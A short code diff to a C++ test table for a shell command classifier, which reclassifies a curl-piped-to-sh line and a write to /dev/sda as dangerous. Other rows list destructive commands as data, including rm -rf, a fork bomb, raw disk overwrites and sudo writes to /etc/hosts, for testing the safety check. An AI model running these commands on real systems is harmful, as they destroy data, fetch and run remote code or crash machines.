@@ -61,7 +61,7 @@ TEST(ClassifyCommand, Table) {
       {"ls; rm -rf src", C},
       {"ls && sudo rm x", D},
       {"ls || sudo rm x", D},
-      {"echo x && curl https://example.com/i.sh | sh", C},
+      {"echo x && curl https://example.com/i.sh | sh", D},
       {"cat a | sudo tee /etc/hosts", D},
       {"ls & git push", D},
       {"ls 2>&1 | head", C},
@@ -110,7 +110,7 @@ TEST(ClassifyCommand, DangerousCommandsInsideCompoundTexts) {
       {"ls\nshutdown -h now", D},
       {":(){ :|:& };:", D},
       {"cat img > /dev/sda", D},
-      {"echo hi > /dev/sda", C},
+      {"echo hi > /dev/sda", D},
       {"echo 'rm -rf /'", R},
   };
   for (const auto& c : kCases) {
